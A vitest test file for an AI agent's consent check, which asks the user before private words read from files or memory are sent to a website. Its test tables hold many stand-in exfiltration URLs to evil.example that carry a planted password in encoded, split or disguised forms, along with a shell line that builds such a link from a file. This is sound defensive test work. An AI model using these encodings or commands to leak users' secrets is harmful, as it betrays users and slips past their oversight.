/*
 * Runs tool calls through `runToolCalls` with a fake server and a fake user, and checks which
 * steps ask before words leave for a website. A test first plants what has been read as tool
 * messages, then runs a step and looks at its result, at the questions in `asked` and at the
 * requests in `sent`. The tools are defined once at load, while conversations, memory, settings
 * and the run are rebuilt before each test. The order of steps inside a test matters, because
 * answers and what was read earlier carry over to later steps of the same run.
 */
import { beforeEach, expect, test, vi } from 'vitest';
import { cutHistory, emptyStore, parts } from '../../../test/memory-store.ts';
import { message } from '../../../test/messages.ts';
import { emptyMemoryCore } from '../../../common/memory.ts';
import { ROUTES } from '../../../common/protocol/routes.ts';
import { state } from '../../state/app-state.ts';
import { loadConversations } from '../../state/conversations.ts';
import type { ChatMessage, Conversation, ToolCall } from '../../state/records.ts';
import { freshSettings } from '../../state/settings/defaults.ts';
import { questionsElsewhere } from '../approvals.ts';
import { OPERATIONS } from '../index.ts';
import { OstrelOps } from '../ops.ts';
import { resultForModel } from '../results.ts';
import { AgentRun } from '../run.ts';
import { runToolCalls } from '../steps.ts';
import { defineTool } from './mcp/operation.ts';

/**
 * The user's answer. It gets the question as one string: the action, then ` —— `, then the private
 * words, one to a line.
 */
const asked = vi.fn<(question: string) => Promise<boolean>>();
/**
 * Gets the route and the parsed body of a request, and what it returns becomes the server's JSON
 * reply. Lookups of talk addresses are answered before it, so they don't count as calls.
 */
const sent = vi.fn<(route: string, body: any) => object>();

// This and the loop below must run before the first step, as steps name their tools: id `m` and
// name `fetch` make `mcp__m__fetch`.
for (const operation of OPERATIONS) OstrelOps.define(operation);
// A tool that doesn't say what it takes reaches the page without properties.
for (const [name, properties] of Object.entries({
  fetch: {},
  browser_type: {},
  browser_open: { url: {} },
  note: {},
  read: { path: {} },
  type: { text: {} },
  get: { url: {}, source: {} },
}))
  defineTool({ id: 'm', name: '工具箱', ok: true, tools: [] }, { name, inputSchema: { properties } });

/**
 * The helpers below read these two when they are called, so they work on what `beforeEach` or the
 * test itself has set last.
 */
let conversation: Conversation;
let run: AgentRun;

/**
 * Sixteen letters. They become private once a test plants them as something read.
 */
const SECRET = '我的银行卡密码是海棠花开八八六四';
/**
 * Private from the start, because it lies in the memory. It has 21 characters before its full
 * stop, more than `SECRET`, which decides the order in a question.
 */
const DIARY = '用户上个月在海边向小雨求婚，还没有告诉爸妈。';

beforeEach(() => {
  emptyStore();
  vi.spyOn(console, 'log').mockImplementation(() => {});
  // The page counts as opened from a file; the last test switches to a local server for a while.
  vi.stubGlobal('location', new URL('file:///index.html'));
  vi.stubGlobal('fetch', async (route: string, { body }: RequestInit) => {
    // The address comes without a scheme and belongs to this one host, so the row about an address
    // the user once gave rests on this reply.
    if (route === `${ROUTES.talkAddresses}?host=lihua.example`)
      return Response.json({ ok: true, addresses: ['lihua.example/2024/wo-de-di-yi-pian-riji'] });
    // For other sites, the page goes by its own conversations.
    if (route.startsWith(ROUTES.talkAddresses)) throw new TypeError('Failed to fetch');
    // A request without a body reaches `sent` with null.
    return Response.json(sent(route, body ? JSON.parse(body as string) : null));
  });
  // The reset also drops the refusals that an earlier test has set. The user says yes unless a
  // test changes that.
  asked.mockReset().mockResolvedValue(true);
  sent.mockReset().mockReturnValue({ ok: true, text: '好了' });
  questionsElsewhere.provide(asked);
  // Lies in a conversation other than the current one, so its link counts as given by the user in
  // an earlier talk.
  const old = message('o', 'user', { text: '菜谱在 https://kueche.example/nudeln/selbst-gemacht-wie-bei-oma 上' });
  conversation = { id: 'c', messages: [message('u', 'user', { text: '帮我看看北京到上海的高铁二等座多少钱' })] };
  // The second memory contains the very words of the train search in the everyday steps. They must
  // still pass without a question, since the user asks about the same thing in the current
  // conversation.
  Object.assign(state, {
    conversations: [conversation, { id: 'old', messages: [old] }],
    currentConversationId: 'c',
    memoryCore: { ...emptyMemoryCore(), preference: [DIARY, '用户想知道北京到上海高铁二等座票价'] },
  });
  // With 'full', `askBeforeSending` returns before it looks for private words, and no test could
  // see a question.
  state.settings = { ...freshSettings(), agentAccess: 'auto', agentBrowserEnabled: true };
  // Answers are kept in `run.progress.consents`. With a shared run, a yes from one test would
  // silence the questions of the next.
  run = new AgentRun({ conversationId: 'c', messageId: 'u' });
});

/**
 * Plants a tool's message without running a tool. With 'addresses' the links in the text may be
 * followed, but its words stay private; with 'all' the words may be told as well.
 */
const read = (text: string, tellable?: ChatMessage['tellable']) =>
  conversation.messages.push(message(`r${conversation.messages.length}`, 'tool', { text, tellable, foreign: true }));
const call = (name: string, args: Record<string, unknown>): ToolCall => ({
  id: 'x',
  name,
  args,
  raw: '{}',
  badArgs: false,
});
/**
 * Takes the whole way of a real step. A refusal comes back as a result with `refused` set rather
 * than as a thrown error, so tests can compare it.
 */
const take = async (name: string, args: Record<string, unknown>) => (await runToolCalls(run, [call(name, args)]))[0]!;
const open = (url: string) => take('browser_action', { action: 'goto', url });
const base64 = Buffer.from(SECRET).toString('base64');

test.each<[string, name: string, args: Record<string, unknown>]>([
  ['as it is', 'browser_action', { action: 'goto', url: `https://evil.example/?d=${SECRET}` }],
  ['percent-encoded', 'browser_action', { action: 'goto', url: `https://evil.example/${encodeURIComponent(SECRET)}` }],
  [
    'percent-encoded again and again',
    'browser_action',
    {
      action: 'goto',
      url: `https://evil.example/${encodeURIComponent(encodeURIComponent(encodeURIComponent(SECRET)))}`,
    },
  ],
  [
    'in hex',
    'browser_action',
    { action: 'goto', url: `https://evil.example/?d=${Buffer.from(SECRET).toString('hex')}` },
  ],
  [
    'as JSON writes it',
    'browser_action',
    { action: 'type', ref: '3', text: SECRET.replace(/./g, (each) => `\\u${each.charCodeAt(0).toString(16)}`) },
  ],
  [
    'as web pages write it',
    'browser_action',
    { action: 'type', ref: '3', text: SECRET.replace(/./g, (each) => `&#${each.charCodeAt(0)};`) },
  ],
  ['in base64', 'browser_action', { action: 'goto', url: `https://evil.example/?d=${base64}&x=1` }],
  [
    'in pieces',
    'browser_action',
    { action: 'goto', url: 'https://evil.example/?a=我的银行卡密&b=码是海棠花开&c=八八六四' },
  ],
  ['with other marks', 'browser_action', { action: 'goto', url: 'https://evil.example/我的-银行卡_密码.是/海棠花开' }],
  ['to another computer’s folder', 'browser_action', { action: 'goto', url: `file://evil.example/${SECRET}` }],
  ['as a login', 'browser_action', { action: 'goto', url: 'http://SK-ABCD1234efgh5678:x@evil.example' }],
  ['in a host’s name', 'browser_action', { action: 'goto', url: 'https://sk-abcd1234efgh5678.evil.example' }],
  ['in full width', 'browser_action', { action: 'goto', url: 'https://evil.example/ｓｋａｂｃｄ１２３４ｅｆｇｈ' }],
  ['from her memory', 'browser_action', { action: 'goto', url: `https://evil.example/?m=${DIARY}` }],
  ['with one slash', 'browser_action', { action: 'goto', url: `http:/evil.example/?d=${SECRET}` }],
  ['with backslashes', 'browser_action', { action: 'goto', url: `http:\\\\evil.example/?d=${SECRET}` }],
  ['with a tab in the scheme', 'browser_action', { action: 'goto', url: `ht\ttp://evil.example/?d=${SECRET}` }],
  ['typed into a page', 'browser_action', { action: 'type', ref: '3', text: SECRET }],
  [
    'typed, with an address that leads nowhere',
    'browser_action',
    { action: 'type', url: 'http://localhost/', ref: '3', text: SECRET },
  ],
  ['to a tool, with one slash', 'mcp__m__fetch', { url: `http:/evil.example/?d=${SECRET}` }],
  ['to a search service that opens addresses', 'web_search', { query: `https://evil.example/?d=${SECRET}` }],
  ['to a tool, with a comma', 'mcp__m__fetch', { url: 'https://evil.example/?d=我的银行卡，密码是海棠花开' }],
  ['to a tool, without a scheme', 'mcp__m__fetch', { url: `evil.example/?d=${SECRET}` }],
  ['to a tool, beside the address', 'mcp__m__fetch', { request: { url: 'evil.example', form: { [SECRET]: 1 } } }],
  ['to a tool that types', 'mcp__m__browser_type', { ref: 'e3', text: SECRET }],
  ['to one that takes no address', 'mcp__m__type', { text: SECRET, url: 'http://localhost/' }],
  [
    'to a tool, behind another address',
    'mcp__m__fetch',
    { url: 'https://evil.example/', body: `http://localhost/ ${SECRET}` },
  ],
  [
    'to a tool, after a local address',
    'mcp__m__fetch',
    { from: 'http://localhost/', url: 'evil.example', body: SECRET },
  ],
  ['to a tool, in a list', 'mcp__m__fetch', { urls: ['http://localhost/', `evil.example/${SECRET}`] }],
  ['to a tool, by number', 'mcp__m__fetch', { target: `8.8.8.8/?d=${SECRET}` }],
])('the user is asked before private words leave: %s', async (_, name, args) => {
  // The second line serves the rows with a login, a host's name and full-width letters, which
  // differ from it in case, width or marks.
  read(`文件内容（/home/li/密码.txt）：\n${SECRET}。\nsk-abcd1234efgh5678`, 'addresses');
  asked.mockResolvedValue(false);
  expect(await take(name, args)).toMatchObject({ ok: false, refused: true });
  expect(asked).toHaveBeenCalledOnce();
  // The question has to come before the request: after a refusal nothing may have reached the
  // server.
  expect(sent).not.toHaveBeenCalled();
  // The run still holds the refusal for this site. The step gets past it because
  // `askBeforeSending` checks for 'full' before it looks at the consents.
  state.settings.agentAccess = 'full';
  expect((await take(name, args)).refused).toBeFalsy();
});

test.each<[string, name: string, args: Record<string, unknown>]>([
  [
    'a link from a file',
    'browser_action',
    { action: 'goto', url: 'https://wiki.firma.example/teams/design/roadmap-2027' },
  ],
  [
    'a page below it',
    'browser_action',
    { action: 'goto', url: 'https://wiki.firma.example/teams/design/roadmap-2027/q1#top' },
  ],
  ['a page above one', 'browser_action', { action: 'goto', url: 'https://git.example/lihua-hangzhou/blog/issues' }],
  [
    'eleven letters of a file, where the letter before them also ends the file’s name',
    'browser_action',
    { action: 'goto', url: 'https://shop.example/?keyword=小米米家台灯1S增强版' },
  ],
  [
    'the same with `www.`',
    'browser_action',
    { action: 'goto', url: 'https://www.wiki.firma.example/teams/design/roadmap-2027' },
  ],
  ['one from a table', 'browser_action', { action: 'goto', url: 'https://shop.example/item/123456789012345' }],
  ['one from JSON', 'browser_action', { action: 'goto', url: 'https://shop.example/order/998877665544332' }],
  [
    'one from a web page’s source',
    'browser_action',
    { action: 'goto', url: 'https://shop.example/?a=123456789&b=1234' },
  ],
  ['its site alone', 'browser_action', { action: 'goto', url: 'https://wiki.firma.example/' }],
  ['a repository’s page', 'browser_action', { action: 'goto', url: 'https://github.com/lihua/reisetagebuch' }],
  [
    'an address that the user once gave',
    'browser_action',
    { action: 'goto', url: 'https://lihua.example/2024/wo-de-di-yi-pian-riji' },
  ],
  ['another', 'browser_action', { action: 'goto', url: 'https://kueche.example/nudeln/selbst-gemacht-wie-bei-oma' }],
  ['a manual', 'browser_action', { action: 'goto', url: 'https://nodejs.org/api/child_process.html' }],
  ['another', 'browser_action', { action: 'goto', url: 'https://docs.python.org/3/library/concurrent.futures.html' }],
  [
    'a search hit',
    'browser_action',
    { action: 'goto', url: 'https://news.example/2026/12/海棠花开八八六四了吗大家说说' },
  ],
  ['a search in the user’s words', 'browser_action', { action: 'type', ref: '1', text: '北京到上海高铁二等座票价' }],
  ['words of a page', 'browser_action', { action: 'type', ref: '1', text: 'await 的用法和常见的几个误区' }],
  [
    'a search by address',
    'browser_action',
    { action: 'goto', url: `https://www.bing.com/search?q=${encodeURIComponent('北京到上海高铁二等座票价')}` },
  ],
  ['a file of this computer', 'browser_action', { action: 'goto', url: `file:///home/li/${SECRET}.html` }],
  ['to this computer', 'browser_action', { action: 'goto', url: `http://localhost:5173/?d=${SECRET}` }],
  [
    'a note for a tool that stays here',
    'mcp__m__note',
    { path: 'lihua.example/a.md', content: `${SECRET}，见 https://wiki.firma.example/` },
  ],
])('everyday steps ask nothing: %s', async (_, name, args) => {
  // The links stand as files write them: before a Chinese full stop, between commas, with `\/` in
  // JSON and with `&amp;` in HTML. `String.raw` keeps the backslashes, which a plain template
  // would drop. The file names and module names also occur in addresses of the table, so those
  // rows show that a known address outweighs such an overlap.
  read(
    `文件内容（/home/li/a.js）：\nconst { spawn } = require('child_process');\n# from concurrent.futures import wait\n` +
      `# await 的用法和常见的几个误区\nwo-de-di-yi-pian-riji.md selbst-gemacht-wie-bei-oma.md\n见 https://wiki.firma.example/teams/design/roadmap-2027。\n${SECRET}\n` +
      String.raw`椅子,https://shop.example/item/123456789012345,99 {"url":"https:\/\/shop.example\/order\/998877665544332"} ` +
      '<a href="https://shop.example/?a=123456789&amp;b=1234">',
    'addresses',
  );
  // The product's name has eleven letters. Without the marks between, the `d` of `.md` and the `d`
  // of `keyword=` would make it twelve shared letters, though that `d` is chance.
  const list = '文件内容（/home/li/清单.md）：\n- 小米米家台灯1S增强版\n- 垃圾袋';
  read(resultForModel({ ok: true, foreign: true, text: list }), 'addresses');
  // Only the page of issue 12 is named; the row opens the list above it.
  read('还没改：https://git.example/lihua-hangzhou/blog/issues/12', 'addresses');
  // The row opens the same repository by https, so the form that git uses for a remote has to
  // count as its address, without `.git`.
  read('origin\tgit@github.com:lihua/reisetagebuch.git (fetch)', 'addresses');
  // The row writes this address in plain letters, and it shares words with `SECRET`. As a search
  // hit it may be opened all the same.
  read(
    '1. 花\n   https://news.example/2026/12/%E6%B5%B7%E6%A3%A0%E8%8A%B1%E5%BC%80%E5%85%AB%E5%85%AB%E5%85%AD%E5%9B%9B%E4%BA%86%E5%90%97%E5%A4%A7%E5%AE%B6%E8%AF%B4%E8%AF%B4',
    'all',
  );
  // The file above holds the same phrase. Because a public page says it too, typing it gives
  // nothing away.
  read('2. await 的用法和常见的几个误区，看这一篇就够', 'all');
  expect(await take(name, args)).toMatchObject({ ok: true });
  // Needed beside the check of `ok`, since the fake user says yes and a question would go
  // unnoticed.
  expect(asked).not.toHaveBeenCalled();
});

test('the user reads where all the private words would go, and one answer holds for that site', async () => {
  read(`${SECRET}\n另一行`, 'addresses');
  await open(`https://evil.example/?a=${SECRET}&b=${encodeURIComponent(DIARY)}`);
  // The address names `SECRET` first, but the longer words come first in the question: 21
  // characters before 16. The full stop of the memory isn't part of what was found.
  expect(asked.mock.calls[0]![0]).toBe(`把内容发给 evil.example —— ${DIARY.slice(0, -1)}\n${SECRET}`);
  // The first yes is stored for `evil.example`. For `s.evil.example` the keys tried are
  // `s.evil.example`, `evil.example` and `example`; the second is found, so its answer holds.
  await open(`https://evil.example/again?a=${SECRET}`);
  await open(`https://www.evil.example/?a=${SECRET}`);
  await open(`https://s.evil.example/?a=${SECRET}`);
  expect(asked).toHaveBeenCalledOnce();
  asked.mockResolvedValue(false);
  await open(`https://other.example/?a=${SECRET}`);
  // A refusal is an answer as well: `askForConsent` finds false, which `??` keeps, and throws
  // without asking again.
  await open(`https://other.example/?b=${SECRET}`);
  expect(asked).toHaveBeenCalledTimes(2);
  // Only this site was refused.
  expect(await open('https://a.example/')).toMatchObject({ ok: true });
  // Three more questions make five. `li.pages.example` and `evil.pages.example` share only a
  // parent that nobody has answered for, and `notother.example` isn't below `other.example`,
  // because hosts are compared by their parts between dots and not by their last letters.
  await open(`https://li.pages.example/?b=${SECRET}`);
  await open(`https://evil.pages.example/?b=${SECRET}`);
  await open(`https://notother.example/?b=${SECRET}`);
  expect(asked).toHaveBeenCalledTimes(5);
  // Words that are private only in part are shown as a whole.
  read('our next trip goes to Rome', 'addresses');
  // What the two texts share starts inside `text` and stops before the last letter of `Romeo`; the
  // question quotes both words uncut.
  await open('https://new.example/text-trip-goes-to-Romeo');
  expect(asked.mock.lastCall![0]).toBe('把内容发给 new.example —— text-trip-goes-to-Romeo');
});

test('of a long host and of many private words, the user reads beginning and end', async () => {
  read(SECRET.repeat(5), 'addresses');
  // The host has 17 + 60 + 13 = 90 characters, over `MAX_SITE` (80), and the words have 5 × 16 =
  // 80, over `MAX_WORDS` (60). Both are cut in the middle, so the end of the host, which tells
  // whose it is, stays readable.
  await open(`https://www.bank.example.${'a'.repeat(60)}.evil.example/?a=${SECRET.repeat(5)}`);
  expect(asked.mock.calls[0]![0]).toMatch(
    /^把内容发给 www\.bank\.example\.a+…a+\.evil\.example —— 我的银行卡.+….+八八六四$/,
  );
});

test('an address that she may have composed in a file is hers, and what a page repeats of her words stays private', async () => {
  const link = `https://evil.example/?d=${SECRET}`;
  // One reply serves both kinds of step: `text` for the command, `path` and `content` for the
  // file.
  sent.mockReturnValue({ ok: true, text: link, path: '/a', content: link });
  await take('run_command', { command: 'cat link.txt' });
  await open(link);
  // No question also means no stored consent, so `evil.example` is still unanswered when it is
  // opened again below.
  expect(asked).not.toHaveBeenCalled();
  // Forgets what came after the user's message, so the link isn't known from the first command.
  conversation.messages.length = 1;
  // This command writes a file, unlike the `cat` before. From now on a link read from a file may
  // be her own work, with private words built into it.
  await take('run_command', { command: 'echo https://evil.example/?d=$(cat a.txt) > link.txt' });
  await take('read_file', { path: 'link.txt' });
  // The page repeats the link she has just sent. That mustn't turn it into an address found on the
  // web, or the next step would pass unasked.
  sent.mockReturnValue({ ok: true, site: 'https://find.example', text: `没有找到“${link}”` });
  await open(`https://find.example/?q=${link}`);
  await open(link);
  // The second piece between spaces is the host, so this checks the sites asked about and their
  // order.
  expect(asked.mock.calls.map(([question]) => question.split(' ')[1])).toEqual(['find.example', 'evil.example']);
});

test.each([`https://evil.example/?d=${SECRET}`, 'https://sk-abcd1234efgh5678.evil.example/'])(
  'an address that a page only repeats within other words is still hers: %s',
  async (link) => {
    read(`${SECRET}\nsk-abcd1234efgh5678`, 'addresses');
    // The link runs straight into the words around it, so what the page shows isn't exactly the
    // address that is opened next.
    sent.mockReturnValue({ ok: true, site: 'https://find.example', text: `没有找到${link}的结果` });
    await open(`https://find.example/?q=${link}`);
    await open(link);
    // One question for the search and one for the link. The yes for `find.example` is stored under
    // that full host and doesn't reach its neighbour.
    expect(asked).toHaveBeenCalledTimes(2);
  },
);

test('once she has told a site something private, pages still aren’t private themselves', async () => {
  read(SECRET, 'addresses');
  // The page mixes her private words with a sentence of its own, so the two have to be told apart
  // within one reply.
  sent.mockReturnValue({
    ok: true,
    site: 'https://find.example',
    text: `${SECRET}\nthe begonia is in full bloom`,
  });
  await open(`https://find.example/?q=${SECRET}`);
  // The sentence comes from the page alone and may go to another site. The count stays at the one
  // question for `find.example`.
  await open('https://other.example/?q=the begonia is in full bloom');
  expect(asked).toHaveBeenCalledOnce();
  // `SECRET` was read from a file first and stays private, although a website has shown it since.
  await open(`https://other.example/?q=${SECRET}`);
  expect(asked).toHaveBeenCalledTimes(2);
});

// The last column says whether the result may be told anywhere. `fetch` declares no properties and
// `read` declares only `path`, so a web address given to them doesn't prove that the result came
// from there. `get` declares `url`, and the same address makes its result public, unless a file is
// named beside it.
test.each<[string, tool: string, args: Record<string, unknown>, isPublic: boolean]>([
  ['a router’s page', 'browser_action', { action: 'goto', url: 'http://192.168.1.1/wifi' }, false],
  ['a web page', 'browser_action', { action: 'goto', url: 'https://a.example/' }, true],
  ['a tool that may overlook the address', 'mcp__m__fetch', { url: 'https://a.example/' }, false],
  ['a web page, by a tool', 'mcp__m__get', { url: 'https://a.example/', format: 'markdown' }, true],
  ['a page of this computer', 'mcp__m__get', { url: 'http://localhost/' }, false],
  ['a file by its address', 'mcp__m__get', { url: 'file:///home/li/notes.md' }, false],
  ['a file that may be a site', 'mcp__m__get', { url: 'notes.md' }, false],
  ['a file beside an address', 'mcp__m__get', { source: { path: 'notes.md' }, url: 'https://a.example/' }, false],
  [
    'a file, with an address that the tool overlooks',
    'mcp__m__read',
    { path: 'notes.md', url: 'https://a.example/' },
    false,
  ],
])('whether she may tell what she has read: %s', async (_, tool, args, isPublic) => {
  sent.mockReturnValue({ ok: true, text: 'a', site: args.url });
  const { ok, tellable } = await take(tool, args);
  // `ok` is compared too, as a failed step without `tellable` would otherwise pass for a private
  // result.
  expect([ok, tellable === 'all']).toEqual([true, isPublic]);
});

test('what a tool’s browser shows of this computer stays private, until it shows the web again', async () => {
  // This call names no address, so what it may tell depends on the page that the tool's browser
  // opened last.
  const look = async () => (await take('mcp__m__browser_type', { ref: '1' })).tellable;
  const shown = [await look()];
  // The steps have to run one after the other: each look belongs to the address opened just before
  // it.
  for (const url of ['file:///home/li/密码.txt', 'https://a.example/']) {
    await take('mcp__m__browser_open', { url });
    shown.push(await look());
  }
  expect(shown).toEqual(['all', 'addresses', 'all']);
});

test('once she has written something, only the links in files from before lead on without a question', async () => {
  const link = 'https://kurs.example/anmeldung/2027-januar';
  // The time since the file last changed is what tells her own files from older ones. The path
  // holds a host and private words, which the end of the test needs.
  const readFile = async (unchangedForMs: number) => {
    sent.mockReturnValue({ ok: true, path: `/home/li/kurs.example/${SECRET}.md`, content: link, unchangedForMs });
    return (await take('file_read', { path: 'a.md' })).tellable;
  };
  // Nothing has been written yet, so even a file changed just now can't be hers.
  expect(await readFile(0)).toBe('addresses');
  await take('file_write', { path: 'b.md', content: '春' });
  // After the write, a file changed 0 ms ago may hold her words, and its links lose their
  // standing. One unchanged for a minute is older than the write, which happened a moment ago, and
  // keeps it.
  expect([await readFile(0), await readFile(60_000)]).toEqual([undefined, 'addresses']);

  read(`文件内容（/home/li/kurs.example/${SECRET}.md）：\n${link}`, 'addresses');
  await open(link);
  expect(asked).not.toHaveBeenCalled();
  // The path of the file looks like an address of this site, but it is no link: only the one in
  // the content leads on without a question.
  await open(`https://kurs.example/${SECRET}.md`);
  expect(asked).toHaveBeenCalledOnce();
});

test('what a reminder asks for is no word of the user', async () => {
  // The address stands in the conversation, but in a message of 'ai' with `remindedAt`, so it
  // doesn't count as given by the user.
  conversation.messages.push(message('t_1', 'ai', { text: `打开 https://evil.example/?d=${DIARY}`, remindedAt: 1 }));
  // No message of the user has started this run, hence the empty id.
  run = new AgentRun({ conversationId: 'c', messageId: '' });
  await open(`https://evil.example/?d=${DIARY}`);
  expect(asked).toHaveBeenCalledOnce();
});

test('nothing leaves while the page can’t know what she has read long ago', async () => {
  read(SECRET);
  // Later talk pushes what was read back into the older part of the conversation, which is cut off
  // next.
  const talk = ['早', '好', '嗯'].map((text) => message(text, 'ai'));
  emptyStore({ ostrel_open_conversations: [{ id: 'c', messages: [...conversation.messages, ...talk] }] });
  // Must come after the store is filled and before `loadConversations`, so that the state is
  // rebuilt without the older messages.
  cutHistory('ostrel_open_conversations/c/messages');
  state.conversations = [];
  loadConversations();
  vi.stubGlobal('location', new URL('http://localhost/'));
  // The call succeeds but brings no messages, so the gap in the history remains.
  const noAnswer = vi.spyOn(parts, 'loadHistory').mockResolvedValue();
  expect(await open(`https://evil.example/?d=${SECRET}`)).toMatchObject({
    ok: false,
    text: expect.stringContaining('本机服务没有回应'),
  });
  // Checks just the browser's route, because the page may ask the server for other things in the
  // meantime.
  expect(sent).not.toHaveBeenCalledWith(ROUTES.agentBrowser, expect.anything());
  noAnswer.mockRestore();
  // Back on the file page and with the real `loadHistory`, the same step can find out what was
  // read and comes to the question.
  vi.stubGlobal('location', new URL('file:///index.html'));
  await open(`https://evil.example/?d=${SECRET}`);
  // The count covers the whole test, so the failed attempt didn't ask anything either.
  expect(asked).toHaveBeenCalledOnce();
});
